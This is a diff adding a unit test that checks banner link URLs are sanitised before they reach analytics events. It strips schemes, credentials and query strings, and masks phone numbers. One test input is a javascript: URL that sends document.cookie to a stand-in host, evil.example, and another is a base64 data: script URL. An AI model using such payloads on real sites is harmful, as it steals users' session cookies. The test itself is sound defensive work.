@@ -91,4 +91,17 @@ describe('PageBuilderTracking', () => {
       ['zuvoad_click_page', 'MKT_Page|12', { param: { component_id: 'click_image_link', index: '2|2', item_id: 'image', url: 'https://a.example/2' } }],
     ]);
   });
+
+  it.each([
+    ['javascript:fetch("https://evil.example/?t="+document.cookie)', 'javascript:'],
+    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
+    ['ftp://user:pw@files.example/a.txt?session=abc', 'ftp://files.example/a.txt'],
+    ['https://a.example/promo?id=7&phone=0901234567', 'https://a.example/promo?id=7&phone=***'],
+  ])('a banner link %s goes into the events as %s', (url, tracked) => {
+    const track = vi.spyOn(FirebaseTrackingService, 'trackEvent').mockResolvedValue(undefined);
+    const context = new PageBuilderContext('12', 'xyz.zuvo.driver', PageBuilderSource.marketing, 2);
+    PageBuilderTracking.trackBannerClick(0, context, url);
+    PageBuilderTracking.trackZuvoadImpressionPage('banner', context, 0, 'banner', undefined, url);
+    expect(track.mock.calls.map(([, , params]) => (params as { param: { url?: string } }).param.url)).toEqual([tracked, tracked]);
+  });
 });
